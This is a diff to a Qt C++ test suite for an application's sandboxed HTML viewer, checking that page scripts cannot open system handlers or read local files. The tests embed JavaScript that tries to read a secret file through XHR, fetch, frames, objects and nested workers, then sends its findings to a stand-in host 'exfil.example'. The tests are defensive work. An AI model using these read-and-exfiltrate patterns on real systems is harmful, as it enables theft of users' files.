@@ -11,6 +11,7 @@
 #include "ui/main/AdjustableDataGrid.h"
 #include "platform/RuntimeException.h"
 #include "ui/main/HTMLViewer.h"
+#include "ui/main/PageFileScheme.h"
 #include "ui/main/WebPolicyDelegate.h"
 #include "ui/main/wnd_Main.h"
 
@@ -38,6 +39,11 @@ void writeFile(const QString& path, const QByteArray& bytes, QFileDevice::Permis
     if (permissions)
         QVERIFY(file.setPermissions(permissions));
 }
+
+// The link a test clicks last, which the system is handed: once it has
+// been, whatever was clicked before has been reported as well.
+const QString kControl = QStringLiteral("mailto:control@guild.example");
+const QByteArray kControlLink = "href=\"mailto:control@guild.example\"";
 
 // A page whose links stand one under the other, 30 pixels high each, so
 // that a test can click them where they are.
@@ -163,7 +169,26 @@ private:
         const QPoint at(10, row * 30 + 15);
         QTest::mouseMove(surface, at);
         QTest::mouseClick(surface, Qt::LeftButton, {}, at);
-        RunEventLoop(500);
+    }
+
+    // Waits until the system has been handed `count` URLs in all.
+    bool waitForOpened(int count)
+    {
+        for (int tries = 0; mDialogs.openedUrls.size() < count && tries < 100; ++tries)
+            RunEventLoop(100);
+        return mDialogs.openedUrls.size() >= count;
+    }
+
+    // Clicks the control link at `row`, which the user's click hands to the
+    // system, and waits until it has been. What was clicked or asked for
+    // before has then been reported too: a test may assert that it was not
+    // handed over.
+    void clickControl(HTMLViewer& viewer, int row)
+    {
+        const int before = mDialogs.openedUrls.size();
+        clickLink(viewer, row);
+        QVERIFY(waitForOpened(before + 1));
+        QCOMPARE(mDialogs.openedUrls.last(), kControl);
     }
 
     // Shows the file in the window's viewer and waits until it has loaded.
@@ -189,7 +214,6 @@ private:
         const QPoint point(at[0].toInt(), at[1].toInt());
         QTest::mouseMove(surface, point);
         QTest::mouseClick(surface, Qt::LeftButton, {}, point);
-        RunEventLoop(500);
     }
 
     // The page's pictures in the page's order, each with whether it loaded.
@@ -225,6 +249,9 @@ private slots:
         writeFile(media(QStringLiteral("run")), "#!/bin/sh\ntouch /tmp/launched\n",
                   QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
         writeFile(media(QStringLiteral("notes.txt")), "Notes of the guild.\n");
+        writeFile(media(QStringLiteral("start.jnlp")),
+                  "<?xml version=\"1.0\"?>\n<jnlp spec=\"1.0+\" codebase=\"https://www.example.org/\">"
+                  "<application-desc main-class=\"Main\"/></jnlp>\n");
         writeFile(mFixture.folder.filePath(QStringLiteral("secret.txt")), "TOPSECRET\n");
     }
 
@@ -274,8 +301,13 @@ private slots:
         QFETCH(QStringList, opened);
         DesktopCatcher desktop;
         wnd_Main& window = openWindow();
-        clickLink(window.WebkitMBS1(), row);
-        QCOMPARE(mDialogs.openedUrls, opened);
+        HTMLViewer& viewer = window.WebkitMBS1();
+        clickLink(viewer, row);
+        // Then the home page's mail link, which the system is handed once.
+        const QString mail = QStringLiteral("mailto:office@guild.example?subject=Directory");
+        clickLink(viewer, 0);
+        QVERIFY(waitForOpened(opened.size() + 1));
+        QCOMPARE(mDialogs.openedUrls, opened + QStringList{mail});
         QCOMPARE(desktop.opened, QStringList());
         // The viewer keeps its page: nothing else was loaded.
         QCOMPARE(mCompleted.size(), 1);
@@ -310,6 +342,7 @@ private slots:
         QTest::newRow("launcher") << QByteArray("href=\"launcher.desktop\" target=\"_blank\"") << QStringList();
         QTest::newRow("program") << QByteArray("href=\"tool\" target=\"_blank\"") << QStringList();
         QTest::newRow("script") << QByteArray("href=\"run\" target=\"_blank\"") << QStringList();
+        QTest::newRow("Java Web Start") << QByteArray("href=\"start.jnlp\" target=\"_blank\"") << QStringList();
         QTest::newRow("document") << QByteArray("href=\"notes.txt\" target=\"_blank\"")
                                   << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
     }
@@ -324,16 +357,58 @@ private slots:
             // where the link would otherwise stand.
             writeFile(media(QStringLiteral("framed.htm")), linkPage({link}));
             writeFile(media(QStringLiteral("links.htm")),
-                      linkPage({}, "<iframe src=\"framed.htm\" style=\"border:0;display:block;height:30px\"></iframe>"));
+                      linkPage({}, "<iframe src=\"framed.htm\" style=\"border:0;display:block;height:30px\"></iframe>"
+                                   "<a " + kControlLink + ">control</a>"));
         } else {
-            writeFile(media(QStringLiteral("links.htm")), linkPage({link}));
+            writeFile(media(QStringLiteral("links.htm")), linkPage({link, kControlLink}));
         }
         showPage(window, media(QStringLiteral("links.htm")));
         clickLink(window.WebkitMBS1(), 0);
-        QCOMPARE(mDialogs.openedUrls, opened);
+        clickControl(window.WebkitMBS1(), 1);
+        QCOMPARE(mDialogs.openedUrls, opened + QStringList{kControl});
         QCOMPARE(desktop.opened, QStringList());
         QCOMPARE(mCompleted.size(), 2);
         QCOMPARE(mDialogs.messages, QStringList());
+    }
+
+    // Links that the page's own script clicks, by the link's click() or by a
+    // click event of its own making, are not the user's: none is handed to
+    // the system, though the user's click on each would be.
+    void linksThePageClicks_data()
+    {
+        QTest::addColumn<QByteArray>("link");
+        QTest::addColumn<QByteArray>("click");
+        const QByteArray called = "link.click()";
+        const QByteArray dispatched = "link.dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true, view: window}))";
+        const QList<std::pair<QString, QByteArray>> links{
+            {QStringLiteral("mail"), "href=\"mailto:office@guild.example\""},
+            {QStringLiteral("external page"), "href=\"ext://CityMap\""},
+            {QStringLiteral("document in a new window"), "href=\"notes.txt\" target=\"_blank\""},
+        };
+        for (const auto& [name, link] : links) {
+            QTest::newRow(qPrintable(name + QStringLiteral(", click()"))) << link << called;
+            QTest::newRow(qPrintable(name + QStringLiteral(", click event"))) << link << dispatched;
+        }
+    }
+    void linksThePageClicks()
+    {
+        QFETCH(QByteArray, link);
+        QFETCH(QByteArray, click);
+        DesktopCatcher desktop;
+        wnd_Main& window = openWindow();
+        writeFile(media(QStringLiteral("links.htm")), linkPage({"id=\"target\" " + link, kControlLink}));
+        showPage(window, media(QStringLiteral("links.htm")));
+        HTMLViewer& viewer = window.WebkitMBS1();
+        // Run as the page's own script, which answers once it has clicked.
+        QCOMPARE(evaluate(viewer, QStringLiteral("(function () { var link = document.getElementById('target'); %1;"
+                                                 " return 'clicked'; })()")
+                                      .arg(QString::fromLatin1(click)))
+                     .toString(),
+                 QStringLiteral("clicked"));
+        clickControl(viewer, 1);
+        QCOMPARE(mDialogs.openedUrls, QStringList{kControl});
+        QCOMPARE(desktop.opened, QStringList());
+        QCOMPARE(mCompleted.size(), 2);
     }
 
     // What a page asks for by itself never reaches the system: windows its
@@ -345,23 +420,28 @@ private slots:
         wnd_Main& window = openWindow();
         writeFile(media(QStringLiteral("pushy.htm")),
                   linkPage({"href=\"#\" onclick=\"for (var i = 0; i < 25; ++i) "
-                            "window.open('https://www.example.org/click' + i); return false;\""},
+                            "window.open('https://www.example.org/click' + i); return false;\"",
+                            kControlLink},
                            "<iframe src=\"ext://maps\"></iframe><iframe src=\"mailto:office@guild.example\"></iframe>"
                            "<script>for (var i = 0; i < 25; ++i) window.open('https://www.example.org/page' + i);"
                            "setTimeout(function () { location.href = 'ext://maps'; }, 10);"
                            "setTimeout(function () { location.href = 'mailto:office@guild.example'; }, 20);"
                            "</script>"));
         showPage(window, media(QStringLiteral("pushy.htm")));
-        RunEventLoop(500);
-        QCOMPARE(mDialogs.openedUrls, QStringList());
+        // The user's click is handed over, once: nothing the page asked for
+        // by itself came before it.
         clickLink(window.WebkitMBS1(), 0);
-        QCOMPARE(mDialogs.openedUrls, QStringList{"https://www.example.org/click0"});
+        QVERIFY(waitForOpened(1));
+        clickControl(window.WebkitMBS1(), 1);
+        QCOMPARE(mDialogs.openedUrls, (QStringList{"https://www.example.org/click0", kControl}));
     }
 
     // A page's script reads no local file, by any means, from the directory
-    // or outside it; the page still shows its pictures and frames from the
-    // directory. The same for a page of the directory and for a page file,
-    // where a value of the directory stands in the page as written.
+    // or outside it: a frame or an object shows no file of the directory but
+    // its pages, and a script is run only from a file named as one. The page
+    // still shows its pictures and the directory's pages in its frames. The
+    // same for a page of the directory and for a page file, where a value of
+    // the directory stands in the page as written.
     void pageScriptReadsNoFile_data()
     {
         QTest::addColumn<QString>("page");
@@ -390,20 +470,36 @@ private slots:
                     document.body.appendChild(frame);
                 });
             }
+            function object(url) {
+                return new Promise(function (done) {
+                    var object = document.createElement('object');
+                    object.onload = object.onerror = function () {
+                        try { done(object.contentDocument.body.textContent); } catch (e) { done(''); }
+                    };
+                    object.type = 'text/plain';
+                    object.data = url;
+                    document.body.appendChild(object);
+                });
+            }
             function fetched(url) { return fetch(url).then(function (r) { return r.text(); }, function () { return ''; }); }
             outcome.push('xhr ' + said(xhr('file://' + secret)), 'own xhr ' + said(xhr(own + secret)),
-                         'directory xhr ' + said(xhr(own + inside)));
+                         'directory xhr ' + said(xhr(own + inside)),
+                         'script ' + (typeof members === 'undefined' ? 'refused' : said(members)));
             Promise.all([fetched('file://' + secret), fetched(own + secret), frame('file://' + secret), frame(own + secret),
-                         frame(own + '%3')]).then(function (texts) {
+                         frame(own + '%3'), frame(own + inside), object(own + inside)]).then(function (texts) {
                 outcome.push('fetch ' + said(texts[0]), 'own fetch ' + said(texts[1]), 'frame ' + said(texts[2]),
                              'own frame ' + said(texts[3]), 'directory frame ' + texts[4],
+                             'directory text frame ' + said(texts[5]), 'object ' + said(texts[6]),
                              'picture ' + document.getElementById('picture').naturalWidth);
                 window.open('https://exfil.example/?' + encodeURIComponent(outcome.join()));
                 document.title = 'done';
             });
         )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")));
+        // A text of the directory that reads as a script.
+        writeFile(media(QStringLiteral("members.txt")), "var members = 'Notes of the guild';\n");
         writeFile(page, "<html><body><img id=\"picture\" src=\"" + media(QStringLiteral("photos/portrait.png")).toUtf8()
-                            + "\"><script>" + script.toUtf8() + "</script></body></html>");
+                            + "\"><script src=\"" + media(QStringLiteral("members.txt")).toUtf8() + "\"></script><script>"
+                            + script.toUtf8() + "</script></body></html>");
 
         wnd_Main& window = openWindow();
         showPage(window, page);
@@ -411,9 +507,142 @@ private slots:
         for (int tries = 0; tries < 50 && evaluate(viewer, QStringLiteral("document.title")) != QStringLiteral("done"); ++tries)
             RunEventLoop(100);
         QCOMPARE(evaluate(viewer, QStringLiteral("outcome.join(', ')")).toString(),
-                 QStringLiteral("xhr refused, own xhr refused, directory xhr refused, fetch refused, own fetch refused, "
-                                "frame refused, own frame refused, directory frame Maps, picture 24"));
+                 QStringLiteral("xhr refused, own xhr refused, directory xhr refused, script refused, fetch refused, "
+                                "own fetch refused, frame refused, own frame refused, directory frame Maps, "
+                                "directory text frame refused, object refused, picture 24"));
         QCOMPARE(mDialogs.openedUrls, QStringList());
+    }
+
+    // What the page's script starts beside itself reads no local file
+    // either. A dedicated worker made from the script's own text, and a
+    // worker that one starts in turn, try each way in: a synchronous
+    // XMLHttpRequest and a fetch, through "file:" and through the page
+    // scheme, of a file outside the directory and of one inside it. Each says
+    // how many reads it tried, so that a worker that never ran does not pass
+    // for one that read nothing. The engine offers no shared worker, and it
+    // refuses to register a service worker for a page of either scheme ("The
+    // URL protocol of the current origin is not supported").
+    void workersReadNoFile_data()
+    {
+        QTest::addColumn<QString>("page");
+        QTest::newRow("page of the directory") << media(QStringLiteral("workers.htm"));
+        QTest::newRow("page file") << QDir(mFixture.temporary.path()).filePath(QStringLiteral("workers.dat"));
+    }
+    void workersReadNoFile()
+    {
+        QFETCH(QString, page);
+        const QString secret = mFixture.folder.filePath(QStringLiteral("secret.txt"));
+        const QString inside = media(QStringLiteral("notes.txt"));
+        // The worker's code; `reader` names it inside itself, so that a worker
+        // can start another of its kind.
+        const QString reader = QStringLiteral(R"(
+            function reader() {
+                function said(text) { return text.indexOf('TOPSECRET') >= 0 || text.indexOf('Notes') >= 0; }
+                function xhr(url) {
+                    try { var request = new XMLHttpRequest(); request.open('GET', url, false); request.send(); return said(request.responseText); }
+                    catch (e) { return false; }
+                }
+                function fetched(url) {
+                    return fetch(url).then(function (r) { return r.text(); }).then(said, function () { return false; });
+                }
+                function readAll(targets) {
+                    var read = [];
+                    targets.forEach(function (target) { if (xhr(target[1])) read.push('xhr ' + target[0]); });
+                    return Promise.all(targets.map(function (target) { return fetched(target[1]); })).then(function (fetches) {
+                        fetches.forEach(function (got, i) { if (got) read.push('fetch ' + targets[i][0]); });
+                        return targets.length * 2 + ' tried, ' + (read.length ? 'read ' + read.join(' and ') : 'none read');
+                    });
+                }
+                function answer(port, request) {
+                    if (!request.nested) {
+                        readAll(request.targets).then(function (said) { port.postMessage(said); });
+                        return;
+                    }
+                    var inner = new Worker(URL.createObjectURL(new Blob(['(' + reader + ')()'], {type: 'text/javascript'})));
+                    inner.onmessage = function (m) { port.postMessage(m.data); };
+                    inner.onerror = function (e) { port.postMessage('failed: ' + e.message); };
+                    inner.postMessage({targets: request.targets});
+                }
+                if (typeof SharedWorkerGlobalScope !== 'undefined' && self instanceof SharedWorkerGlobalScope)
+                    onconnect = function (event) { event.ports[0].onmessage = function (m) { answer(event.ports[0], m.data); }; };
+                else
+                    onmessage = function (m) { answer(self, m.data); };
+            })");
+        const QString script = QStringLiteral(R"(
+            var outcome = [], targets = [['file outside', 'file://%1'], ['file inside', 'file://%2'],
+                                         ['page scheme outside', 'vtpage://page%1'], ['page scheme inside', 'vtpage://page%2']];
+            %3
+            var code = URL.createObjectURL(new Blob(['(' + reader + ')()'], {type: 'text/javascript'}));
+            function dedicated(nested) {
+                return new Promise(function (done) {
+                    var worker = new Worker(code);
+                    worker.onmessage = function (m) { done(m.data); };
+                    worker.onerror = function (e) { done('failed: ' + e.message); };
+                    worker.postMessage({targets: targets, nested: nested});
+                });
+            }
+            var shared = typeof SharedWorker === 'undefined' ? Promise.resolve('not offered') : new Promise(function (done) {
+                var worker = new SharedWorker(code);
+                worker.port.onmessage = function (m) { done(m.data); };
+                worker.onerror = function (e) { done('failed: ' + e.message); };
+                worker.port.postMessage({targets: targets});
+            });
+            var service = !navigator.serviceWorker ? Promise.resolve('not offered')
+                : navigator.serviceWorker.register('%4').then(function () { return 'registered'; },
+                                                             function (e) { return 'refused: ' + e.name; });
+            Promise.all([dedicated(false), dedicated(true), shared, service]).then(function (said) {
+                outcome = ['dedicated worker ' + said[0], 'nested worker ' + said[1], 'shared worker ' + said[2],
+                           'service worker ' + said[3]];
+                document.title = 'done';
+            });
+        )").arg(secret, inside, reader, QUrl::fromLocalFile(media(QStringLiteral("worker.js"))).toString());
+        writeFile(media(QStringLiteral("worker.js")), "(" + reader.toUtf8() + ")()");
+        writeFile(page, "<html><body><script>" + script.toUtf8() + "</script></body></html>");
+
+        wnd_Main& window = openWindow();
+        showPage(window, page);
+        HTMLViewer& viewer = window.WebkitMBS1();
+        for (int tries = 0; tries < 100 && evaluate(viewer, QStringLiteral("document.title")) != QStringLiteral("done"); ++tries)
+            RunEventLoop(100);
+        QCOMPARE(evaluate(viewer, QStringLiteral("outcome.join(', ')")).toString(),
+                 QStringLiteral("dedicated worker 8 tried, none read, nested worker 8 tried, none read, "
+                                "shared worker not offered, service worker refused: TypeError"));
+    }
+
+    // The page scheme, through which the page file is shown, serves the page
+    // files handed to it and the files of the directory's folders, nothing
+    // else: a link that a value of the directory puts into an entry's page
+    // leads to no other file of the computer.
+    void thePageSchemeServesOnlyTheDirectory_data()
+    {
+        QTest::addColumn<QString>("file");
+        QTest::addColumn<bool>("shown");
+        QTest::newRow("text of the directory") << media(QStringLiteral("notes.txt")) << true;
+        QTest::newRow("file outside the directory") << mFixture.folder.filePath(QStringLiteral("secret.txt")) << false;
+        QTest::newRow("page outside the directory") << mFixture.folder.filePath(QStringLiteral("outside.htm")) << false;
+    }
+    void thePageSchemeServesOnlyTheDirectory()
+    {
+        QFETCH(QString, file);
+        QFETCH(bool, shown);
+        writeFile(mFixture.folder.filePath(QStringLiteral("outside.htm")), "<html><body>TOPSECRET</body></html>");
+        const QString page = QDir(mFixture.temporary.path()).filePath(QStringLiteral("links.dat"));
+        writeFile(page, linkPage({"href=\"" + file.toUtf8() + "\""}));
+        wnd_Main& window = openWindow();
+        showPage(window, page);
+        HTMLViewer& viewer = window.WebkitMBS1();
+        QSignalSpy finished(viewer.page(), &QWebEnginePage::loadFinished);
+        clickLink(viewer, 0);
+        QVERIFY(!finished.isEmpty() || finished.wait(10000));
+        QCOMPARE(viewer.url(), PageFileScheme::UrlOf(file));
+        // The load ends either way: with the file, or with the engine's page
+        // for a file that is not found.
+        QCOMPARE(finished.last().first().toBool(), shown);
+        const QString text = evaluate(viewer, QStringLiteral("document.body.textContent")).toString();
+        if (shown)
+            QCOMPARE(text, QStringLiteral("Notes of the guild.\n"));
+        else
+            QVERIFY2(!text.contains(QStringLiteral("TOPSECRET")), qPrintable(text));
     }
 
     // The page file is shown whatever its size; the web view would take no
@@ -443,6 +672,7 @@ private slots:
 
         clickElement(viewer, QStringLiteral("a[href=\"ext://map\"]"));
         clickElement(viewer, QStringLiteral("a[href^=\"mailto:\"]"));
+        QVERIFY(waitForOpened(2));
         const FolderItem map = app.MediaFolder().Child(QStringLiteral("External")).Child(QStringLiteral("e_map.htm"));
         QCOMPARE(mDialogs.openedUrls,
                  (QStringList{FileURLConverter(map).URL, "mailto:secretariat@orvanne-guild.example?subject=Directory%20entry"}));
